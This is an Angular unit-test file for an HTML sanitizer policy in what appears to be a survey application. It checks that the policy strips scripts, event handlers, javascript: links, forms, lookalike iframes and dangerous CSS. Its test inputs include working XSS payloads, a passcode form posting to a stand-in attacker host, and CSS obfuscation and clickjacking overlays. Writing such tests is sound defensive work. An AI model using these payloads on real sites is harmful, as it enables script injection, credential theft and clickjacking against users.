import { TestBed } from '@angular/core/testing';
import { localEnvironment } from '../../environments/environment.local';
import { ENVIRONMENT, surveyBaseUrl, type Environment } from './environment';
import { HtmlPolicy, isAllowedFrameSource } from './html-policy';

const env: Environment = localEnvironment;
const survey = surveyBaseUrl(env);

function policy(): HtmlPolicy {
  TestBed.configureTestingModule({ providers: [{ provide: ENVIRONMENT, useValue: env }] });
  return TestBed.inject(HtmlPolicy);
}

describe('HtmlPolicy', () => {
  it('keeps inline styles, SVG and links', () => {
    const html =
      '<p style="color: red">Hi <a href="https://example.org/x">link</a></p>' +
      '<svg width="10" height="10"><circle cx="5" cy="5" r="4" fill="#7886C2"></circle></svg>';
    const out = policy().sanitize(html);
    expect(out).toContain('style="color: red"');
    expect(out).toContain('<a href="https://example.org/x">link</a>');
    expect(out).toContain('<circle');
  });

  it.each([
    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['an event handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['an event handler on SVG', '<svg onload="alert(1)"></svg>', '<svg></svg>'],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript link in mixed case', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['a style sheet', '<p>b</p><style>body { display: none }</style>', '<p>b</p>'],
    ['a style sheet inside SVG', '<svg><style>*{opacity:0}</style></svg>', '<svg></svg>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">', ''],
    [
      'a form, keeping what it wraps',
      '<form action="https://evil.example/steal" method="post"><p>Your passcode:</p></form>',
      '<p>Your passcode:</p>',
    ],
    ['a field', '<p>Passcode <input type="password" name="code"></p>', '<p>Passcode </p>'],
    [
      'a button, keeping its text',
      '<button type="submit" formaction="https://evil.example">Confirm</button>',
      'Confirm',
    ],
    ['a text area', '<textarea name="notes">x</textarea>', 'x'],
    ['a choice list', '<select name="s"><option>a</option></select>', 'a'],
    [
      'a frame from another host',
      '<iframe src="https://evil.example/embed"></iframe><p>b</p>',
      '<p>b</p>',
    ],
    ['a frame over plain http', '<iframe src="http://www.youtube.com/embed/abc"></iframe>', ''],
    [
      'a frame that looks like the video host',
      '<iframe src="https://www.youtube.com.evil.example/x"></iframe>',
      '',
    ],
    ['a frame running a script', '<iframe src="javascript:alert(1)"></iframe>', ''],
    ['a frame with inline content', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
    ['a frame without an address', '<iframe></iframe>', ''],
    ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">', ''],
  ])('removes %s', (_, html, expected) => {
    expect(policy().sanitize(html)).toBe(expected);
  });

  it.each([
    ['https://www.youtube.com/embed/abc'],
    ['https://youtube.com/embed/abc'],
    ['https://www.youtube-nocookie.com/embed/abc'],
    [`${survey}abc/auto-render`],
  ])('keeps a frame from %s', (src) => {
    const out = policy().sanitize(
      `<iframe src="${src}" allow="autoplay" allowfullscreen="" frameborder="0"></iframe>`,
    );
    expect(out).toBe(
      `<iframe src="${src}" allow="autoplay" allowfullscreen="" frameborder="0"></iframe>`,
    );
  });

  it('drops the inline content of an allowed frame but keeps the frame', () => {
    const src = 'https://www.youtube.com/embed/abc';
    expect(policy().sanitize(`<iframe src="${src}" srcdoc="<b>x</b>"></iframe>`)).toBe(
      `<iframe src="${src}"></iframe>`,
    );
  });

  it('gives links that open a new window rel="noopener", keeping their own rel', () => {
    const out = policy().sanitize(
      '<a href="https://a.example" target="_blank">a</a><a href="https://b.example" target="_blank" rel="nofollow">b</a><a href="/x" target="_self">c</a>',
    );
    expect(out).toContain('<a href="https://a.example" target="_blank" rel="noopener">a</a>');
    expect(out).toContain('rel="nofollow noopener"');
    expect(out).toContain('<a href="/x" target="_self">c</a>');
  });

  it.each([
    [
      'a link laid over the whole screen',
      'position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647',
      'width: 100%; height: 100%',
    ],
    [
      'a picture from another host',
      'color: red; background-image: url(https://evil.example/t.png)',
      'color: red',
    ],
    ['a picture in the shorthand', 'background: #fff url("https://evil.example/t.png")', ''],
    ['a picture set', 'background: image-set("https://evil.example/t.png" 1x)', ''],
    ['an escaped url()', 'background: u\\72l(https://evil.example/t.png)', ''],
    ['a url() behind a comment', 'background: url/**/(https://evil.example/t.png)', ''],
    ['a script expression', 'width: expression(alert(1))', ''],
    ['a behaviour and a binding', 'behavior: url(x.htc); -moz-binding: url(x.xml#b)', ''],
    ['an import', 'color: red; @import "https://evil.example/x.css"', 'color: red'],
    ['a moved element', 'transform: translate(0, -500px); inset: 0; margin-top: -800px', ''],
    ['a property in capitals', 'POSITION: FIXED; Color: Blue', 'color: Blue'],
    ['a hidden overlay', 'opacity: 0; pointer-events: none; visibility: hidden', ''],
  ])('drops %s from a style', (_, style, kept) => {
    const out = policy().sanitize(`<a href="https://example.org" style='${style}'>x</a>`);
    expect(out).toBe(
      kept
        ? `<a href="https://example.org" style="${kept}">x</a>`
        : '<a href="https://example.org">x</a>',
    );
  });

  it('keeps harmless styles as they are, on HTML and SVG', () => {
    const style =
      'color: #7886C2; text-align: center; font-weight: bold; font-family: "Roboto", sans-serif; ' +
      'background-color: rgb(255, 0, 0); margin: 0 auto; width: calc(100% - 2px)';
    const svg = '<svg><circle style="fill: #7886C2; stroke-width: 2"></circle></svg>';
    const out = document.createElement('div');
    out.innerHTML = policy().sanitize(`<p style='${style}'>x</p>${svg}`);
    expect(out.querySelector('p')?.getAttribute('style')).toBe(style);
    expect(out.querySelector('svg')?.outerHTML).toBe(svg);
  });

  it('treats missing HTML as empty', () => {
    expect(policy().sanitize(null)).toBe('');
  });

  it('rejects unparseable frame addresses', () => {
    expect(isAllowedFrameSource('https://[bad', 'https://survey.example')).toBe(false);
    expect(isAllowedFrameSource(null, 'https://survey.example')).toBe(false);
  });
});
